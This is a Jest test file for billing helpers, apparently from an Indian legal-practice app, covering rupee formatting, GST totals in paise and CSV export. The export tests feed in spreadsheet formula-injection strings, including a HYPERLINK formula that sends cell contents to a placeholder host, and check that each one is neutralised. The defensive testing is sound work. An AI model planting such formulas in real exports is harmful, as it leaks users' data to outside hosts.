import {
  billingCsv,
  billingCsvFileName,
  draftInvoiceTotals,
  formatRupees,
  toPaise,
  uninvoicedSubtotal,
} from './billing';

const entry = (quantity: number, rate: number, status = 'Unbilled', extra = {}) => ({
  description: 'Drafting',
  entryType: 'Time',
  quantity,
  rate,
  totalAmount: quantity * rate,
  entryDate: '2024-05-02',
  status,
  ...extra,
});

describe('rupee texts', () => {
  it.each([
    [100000, '₹1,00,000.00'],
    [11500, '₹11,500.00'],
    [13570, '₹13,570.00'],
    [1234567.891, '₹12,34,567.89'],
    [0.005, '₹0.01'],
    ['2500', '₹2,500.00'],
    ['abc', '₹0.00'],
    [null, '₹0.00'],
    [Number.NaN, '₹0.00'],
    [Number.POSITIVE_INFINITY, '₹0.00'],
  ])('%j is %s', (value, shown) => {
    expect(formatRupees(value)).toBe(shown);
  });
});

describe('invoice totals in whole paise', () => {
  it('sums the uninvoiced entries only and adds GST', () => {
    const entries = [entry(2.5, 4000), null, entry(1, 1500), entry(3, 999, 'Billed')];
    expect(uninvoicedSubtotal(entries)).toBe(11500);
    expect(formatRupees(uninvoicedSubtotal(entries))).toBe('₹11,500.00');
    expect(draftInvoiceTotals(entries, '18')).toEqual({ taxRate: 18, subtotal: 11500, totalBilled: 13570 });
  });

  it.each([
    // Unrounded these go out as 1179.9882 and 118.11799999999998.
    [[entry(1, 999.99)], '18', { taxRate: 18, subtotal: 999.99, totalBilled: 1179.99 }],
    [[entry(1, 100.1)], '18', { taxRate: 18, subtotal: 100.1, totalBilled: 118.12 }],
    [[entry(1, 0.1), entry(1, 0.2)], '0', { taxRate: 0, subtotal: 0.3, totalBilled: 0.3 }],
    // Half a paisa rounds up.
    [[entry(1, 1.005)], '0', { taxRate: 0, subtotal: 1.01, totalBilled: 1.01 }],
    [[entry(1, 100)], '12.5', { taxRate: 12.5, subtotal: 100, totalBilled: 112.5 }],
    [[entry(1, 100)], '-5', { taxRate: 0, subtotal: 100, totalBilled: 100 }],
    [[entry(1, 100)], 'GST', { taxRate: 0, subtotal: 100, totalBilled: 100 }],
    [[entry(1, 100)], '', { taxRate: 0, subtotal: 100, totalBilled: 100 }],
  ])('%j at %s', (entries, gst, totals) => {
    expect(draftInvoiceTotals(entries, gst)).toEqual(totals);
  });

  it('shifts by two decimal places exactly', () => {
    expect([toPaise(1.005), toPaise(118.11799999999998), toPaise(1179.9882), toPaise(1e-7), toPaise(-2.345)]).toEqual([
      101, 11812, 117999, 0, -235,
    ]);
  });
});

describe('the export', () => {
  it('writes every field quoted, doubled quotes, empty missing values, CR LF and no final break', () => {
    const csv = billingCsv([
      entry(2.5, 4000, 'Unbilled', { description: 'Conference "urgent", with client' }),
      null,
      { description: '=SUM(A1)', entryType: 'FlatFee', quantity: 1, rate: 1e21, totalAmount: 1e21, status: 'Billed' },
    ]);
    expect(csv).toBe(
      '\uFEFF' +
        [
          '"Date","Description","Type","Quantity","Rate","Amount","Status"',
          '"2024-05-02","Conference ""urgent"", with client","Time","2.5","4000","10000","Unbilled"',
          '"","\'=SUM(A1)","FlatFee","1","1000000000000000000000","1000000000000000000000","Billed"',
        ].join('\r\n'),
    );
    expect(billingCsv([])).toBe('\uFEFF"Date","Description","Type","Quantity","Rate","Amount","Status"');
  });

  it('opens as text in a spreadsheet: an apostrophe before a formula start, and a UTF-8 byte-order mark', () => {
    const cells: [string, string][] = [
      ['=HYPERLINK("http://x.example/?q="&A1,"Fee")', '"\'=HYPERLINK(""http://x.example/?q=""&A1,""Fee"")"'],
      ['+91 98100 00000', '"\'+91 98100 00000"'],
      ['-2+3', '"\'-2+3"'],
      ['@SUM(A1)', '"\'@SUM(A1)"'],
      ['\t=1', '"\'\t=1"'],
      ['\r=1', '"\'\r=1"'],
      ['Fee = ₹5,000 for जमानत', '"Fee = ₹5,000 for जमानत"'],
      ["'quoted", '"\'quoted"'],
    ];
    for (const [description, written] of cells) {
      const csv = billingCsv([{ description, entryType: 'FlatFee', quantity: 1, rate: -5, totalAmount: -5 }]);
      expect(csv.split('\r\n')[1]).toBe(`"","${written.slice(1, -1)}","FlatFee","1","-5","-5",""`);
    }
    const bytes = new TextEncoder().encode(billingCsv([{ description: '=HYPERLINK("x")', totalAmount: 1 }]));
    expect([...bytes.slice(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
    expect(new TextDecoder().decode(bytes)).toContain('"\'=HYPERLINK(""x"")"');
  });

  it.each([
    ['State v. Accused (Bail)', 'State-v.-Accused-Bail--billing.csv'],
    ['Sharma_Estate-2024', 'Sharma_Estate-2024-billing.csv'],
    ['राज बनाम राज्य', '--billing.csv'],
    ['', 'matter-billing.csv'],
    [null, 'matter-billing.csv'],
  ])('names %j as %s', (name, file) => {
    expect(billingCsvFileName(name)).toBe(file);
  });
});
